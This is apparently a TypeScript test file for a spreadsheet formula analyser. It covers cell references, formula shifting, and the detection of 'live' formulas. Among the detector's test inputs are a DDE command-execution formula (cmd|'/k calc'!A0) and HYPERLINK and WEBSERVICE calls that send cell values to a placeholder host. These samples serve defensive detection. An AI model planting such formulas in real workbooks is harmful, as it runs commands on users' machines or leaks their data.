/*
 * Checks which cells formulas read, how formulas shift from cell to cell, which of them are live
 * or telling, and what a plan takes along once a cell is marked. The reference tests share one
 * resolver and ask it from sheet S, so an address without a prefix belongs to S. The tests of live
 * formulas bring defined names of their own. The last two write rows as XML, open them as a table
 * package and ask it for a plan.
 */
import { expect, test } from 'vitest';
import { excelRange } from '#shared/tables/cell-address.ts';
import { markOn, workbookOf } from '#tests/helpers/documents/xlsx-fixtures.ts';
import { openTablePackage } from '../table-package.ts';
import { formulaPlan } from './formula-plan.ts';
import { createFormulaReferenceResolver } from './formula-references.ts';
import { formulaLiterals, shiftedFormula, textsInLiterals } from './formula-text.ts';
import { liveFormulaTest, tellingFormulaTest } from './live-formulas.ts';

/**
 * The apostrophe in the sheet and the # in a column both need escaping in a formula. 单价# is the
 * second column of B2:D9, hence C.
 */
const TABLE = { sheetName: "我'的", range: excelRange('B2:D9'), columns: ['姓名', '单价#', '数量'] };
/**
 * loose lacks the $ signs, bare lacks a sheet and ring uses itself, so each of the three has to
 * come out as unsupported.
 */
const resolve = createFormulaReferenceResolver(
  [
    { name: '税率', formula: 'T!$A$1:$A$9' },
    { name: 'loose', formula: 'T!A1' },
    { name: 'bare', formula: '$A$1' },
    { name: 'ring', formula: 'ring+1' },
    { name: '表1', formula: "'我''的'!$B$2:$D$9", table: TABLE },
  ],
  ['S', 'T', "我'的", 'U'],
);

// In 表1[[#This Row],[单价'#]:[数量]] the part with # in front is dropped and the columns at 1 and 2
// give C to D. The rows stay those of the whole table, 2 to 9.
test.each([
  ['SUM(a1:$B$2)*1.5e3&"C3"', ['S', 'A1:B2']],
  ["IF(TRUE,'我''的'!B3,LOG10(2))", ["我'的", 'B3']],
  ['INDIRECT("名单!B3")', ['名单', 'B3']],
  ['SUM(B:C)', ['S', 'B1:C1048576']],
  ['税率*2', ['T', 'A1:A9']],
  ['SUM(T!1:$3)', ['T', 'A1:XFD3']],
  ['SUM(1月份!A:A)*2', ['1月份', 'A1:A1048576']],
  ['SUM(1月份!1:1)+2024年!#REF!', ['1月份', 'A1:XFD1']],
  ["SUM(表1[单价'#])", ["我'的", 'C2:C9']],
  ["表1[[#This Row],[单价'#]:[数量]]", ["我'的", 'C2:D9']],
  ['ROWS(表1[])+ROWS(表1)*0', ["我'的", 'B2:D9']],
  ['IF(ISNA(A1),#N/A,T!#REF!)+SUM({1,2;3,4})', ['S', 'A1']],
])('%s reads %j', (formula, [sheet, range]) => {
  const { refs, unsupported } = resolve(formula, 'S');
  expect(unsupported).toBe(false);
  // A range may be collected twice, as by 表1[] and 表1 in one formula. Objects would count as
  // different in a Set, so their JSON is compared.
  expect([...new Set(refs.map((ref) => JSON.stringify(ref)))].map((ref) => JSON.parse(ref))).toEqual([
    { sheet, range: excelRange(range) },
  ]);
});

test('of a formula that is stored in texts, only what it quotes itself is a text', () => {
  const formula = 'IFERROR(__xludf.DUMMYFUNCTION("FILTER(A:A,B:B=""甲"&"乙"")"),"丙")';
  const said = textsInLiterals(formula, formulaLiterals(formula));
  // Joined, the two pieces read FILTER(A:A,B:B="甲乙"). The 15 signs before the inner quote and the
  // quote itself become 16 blanks, and each piece gets back its own length. 丙 follows a comma, not
  // &, and stays as it is.
  expect(said).toEqual([`${' '.repeat(16)}甲`, '乙  ', '丙']);
  expect(textsInLiterals('A1&"甲(乙)"', formulaLiterals('A1&"甲(乙)"'))).toEqual(['甲(乙)']);
});

test('a sum over several sheets reads each of them', () => {
  const sheets = ['T', "我'的", 'U'];
  // The second formula names its ends in reverse, which must give the same sheets in workbook
  // order.
  for (const formula of ['SUM(T:U!A1:B2)', "SUM('U:T'!A1:B2)"]) {
    const expected = sheets.map((sheet) => ({ sheet, range: excelRange('A1:B2') }));
    expect(resolve(formula, 'S')).toEqual({ refs: expected, unsupported: false });
  }
});

// In A1:INDEX(C1:C9,2) both addresses are collected, but the colon between them is left over. X is
// no sheet, T is no table, and 税 is no column of 表1.
test.each([
  'INDIRECT(A1)',
  'OFFSET(A1,1,1)',
  'SUM(A1:INDEX(C1:C9,2))',
  'SUM(S:X!A1)',
  'T[x]',
  '表1[税]',
  'loose',
  'bare',
  'ring',
  'unknown',
])('%s is beyond analysis', (formula) => expect(resolve(formula, 'S').unsupported).toBe(true));

// From B2 to A1 the column of T!A1 would be -1, so #REF! replaces the reference together with its
// sheet. The A1 inside 'Q1 A1' belongs to a sheet name and doesn't move.
test.each([
  ['A1+$B$2+Sheet2!C3&"A1"+LOG10(A$1)', 'B3', 'A2+$B$2+Sheet2!C4&"A1"+LOG10(A$1)'],
  ["'Q1 A1'!A1+SUM(A:$B)", 'C2', "'Q1 A1'!B1+SUM(B:$B)"],
  ['T!A1', 'A1', '#REF!'],
])('shifts %s from B2 to %s', (formula, to, shifted) => {
  expect(shiftedFormula(formula, 'B2', to)).toBe(shifted);
});

test('tells the formulas that load or start something from those that only look like it', () => {
  // 汇率 is live only through 中间价, which points into another workbook.
  const isLive = liveFormulaTest([
    { name: '汇率', formula: '中间价*2' },
    { name: '中间价', formula: "'C:\\账\\[a.xlsx]价'!$A$1" },
    { name: '税率', formula: 'T!$A$1' },
  ]);
  const live = [
    '_xlfn.WEBSERVICE("http://a.example")',
    'SUM(1,IMAGE(A1))',
    'HYPERLINK("http://a.example/?n="&A2,"打开")',
    'HYPERLINK(A2)',
    'HYPERLINK("C:\\\\张三案\\\\a.pdf")',
    '[1]名单!A1',
    "'[2]My sheet'!A1",
    '[1]!x',
    "cmd|'/k calc'!A0",
    'Excel|Book1!r1c1',
    '汇率+1',
    'IFERROR(__xludf.DUMMYFUNCTION("IMPORTDATA(""http://a.example"")"),"5")',
  ];
  // These come close to a pattern each: a whole web address, a place within the workbook, a bar in
  // a column or sheet name, the workbook's own [0], and IMAGE as the end of a longer word.
  const still = [
    'HYPERLINK("https://a.example/","打开")',
    `HYPERLINK("#'"&A2&"'!A1","打开")`,
    '"WEBSERVICE(1)"&税率',
    "表1[单价|税]*'a|b'!A1",
    '表1[[#This Row],[1]]*T!A1',
    '[0]!宏1',
    '_xlfn.DISPIMG("ID_1",1)',
    'MYIMAGE(1)',
  ];
  // One comparison covers both lists: a live formula that is missed fails it, and so does a still
  // one that gets through.
  expect([...live, ...still].filter(isLive)).toEqual(live);

  const address = [{ name: '地址', formula: 'INDIRECT(T!$B$1)' }];
  const isTelling = tellingFormulaTest(address, true);
  const telling = [
    'HYPERLINK("http://a.example/?n="&A2,"打开")',
    'INDIRECT(B1)',
    'SUM(地址)',
    '_xlfn.IMAGE(B1)',
  ];
  const silent = ['[1]名单!A1', 'INDIRECT("T!A1")', 'VLOOKUP(A2,[1]名单!A:B,2)', '"INDIRECT(B1)"&A1'];
  expect([...telling, ...silent].filter(isTelling)).toEqual(telling);
  // Without references, INDIRECT(B1) and the name that holds an INDIRECT drop out.
  expect(telling.filter(tellingFormulaTest(address, false))).toEqual([telling[0], telling[3]]);
});

test('follows a chain that runs upwards: to its end in memory, for 64 passes on disk', async () => {
  // Each formula reads the cell below it, so the mark on A71 has to climb 70 links, more than the
  // 64 in the expected blocker.
  const chain = Array.from(
    { length: 70 },
    (_, row) => `<row r="${row + 1}"><c r="A${row + 1}"><f>A${row + 2}</f><v>55</v></c></row>`,
  );
  // B71 reads C1, which nothing marks, so it must not be among the affected.
  const rows = `${chain.join('')}<row r="71"><c r="A71"><v>55</v></c><c r="B71"><f>C1</f><v>0</v></c></row>`;
  const table = await openTablePackage('a.xlsx', workbookOf({ rows }));
  const entities = [markOn(table.book, 'A71', '55', '*')];
  const plan = await table.formulaPlan(entities);
  expect(plan.affected.map(({ cellRef }) => cellRef)).toEqual(chain.map((_, row) => `A${row + 1}`));
  expect(plan).toMatchObject({ sources: [{ sheetId: '1', cellRef: 'A71' }], blockers: [] });
  const onDisk = await formulaPlan({ ...table, book: { ...table.book, storage: 'disk' } }, entities);
  expect(onDisk.blockers).toEqual([expect.stringContaining('64 层')]);
});

test('a formula that may read anything becomes its result, and only an array blocks the export', async () => {
  // Only D1 spreads its array over two cells; E1 has one of a single cell. F1 and G1 have no saved
  // value, but G1 doesn't read A1 and so blocks nothing.
  const rows =
    '<row r="1"><c r="A1"><v>55</v></c><c r="B1"><f>OFFSET(C9,1,1)</f><v>1</v></c><c r="C1" t="e"><f>A1/0</f><v>#DIV/0!</v></c>' +
    '<c r="D1"><f t="array" ref="D1:D2">A1:A2</f><v>55</v></c><c r="E1"><f t="array" ref="E1">SUM(A1:A2)</f><v>55</v></c>' +
    '<c r="F1"><f>A1</f></c><c r="G1"><f>Z9</f></c></row>';
  const table = await openTablePackage('a.xlsx', workbookOf({ rows }));
  // With nothing marked, not even the OFFSET in B1 counts as affected.
  expect((await table.formulaPlan([])).affected).toEqual([]);
  const { affected, blockers } = await table.formulaPlan([markOn(table.book, 'A1', '55', '*')]);
  expect(affected.map(({ cellRef }) => cellRef)).toEqual(['B1', 'C1', 'D1', 'E1', 'F1']);
  expect(blockers.map((text) => text.slice(0, 9))).toEqual(['名单!D1的数组公', '名单!F1缺少可用']);
});
